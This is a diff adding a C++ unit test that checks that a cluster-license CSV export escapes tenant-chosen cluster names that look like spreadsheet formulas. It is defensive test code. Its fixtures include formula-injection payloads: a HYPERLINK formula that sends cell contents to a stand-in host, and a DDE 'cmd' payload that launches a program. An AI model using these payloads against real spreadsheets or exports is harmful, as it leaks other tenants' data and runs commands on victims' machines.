@@ -1,4 +1,5 @@
 #include <string>
+#include <vector>
 
 #include "corvane/handlers/cluster_handlers.hpp"
 #include "jixshared/util/random.hpp"
@@ -95,6 +96,29 @@ TEST_F(LicenseExportTest, EveryClusterOfEveryTenantWithItsUsage) {
     EXPECT_EQ(export_csv(alice), std::string(HEADER) + row(comma, "\"a,b\"", "0,0,0,0,0,0") +
                                      row(plain, "b-plain", "5,1700000000,2,2,2,2") +
                                      row(quote, "\"c\"\"q\"", "2,0,0,1,1,1"));
+}
+
+TEST_F(LicenseExportTest, NamesThatLookLikeFormulasAreExportedAsText) {
+    // Tenants name their clusters; another tenant's administrator opens the export in a spreadsheet.
+    const struct {
+        std::string name;
+        std::string cell;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.test/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"open\"\")\""},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "\"'\r=1\""},
+        {"edge=1-2", "edge=1-2"},
+    };
+    std::vector<std::string> uuids;
+    for (const auto& c : cases) uuids.push_back(create(bob, c.name));
+    const auto csv = export_csv(alice);
+    for (std::size_t i = 0; i < uuids.size(); ++i) {
+        SCOPED_TRACE(cases[i].name);
+        EXPECT_NE(csv.find("\n" + uuids[i] + "," + cases[i].cell + ",ACTIVE,0,0,0,0,0,0\n"), std::string::npos) << csv;
+    }
 }
 
 }  // namespace
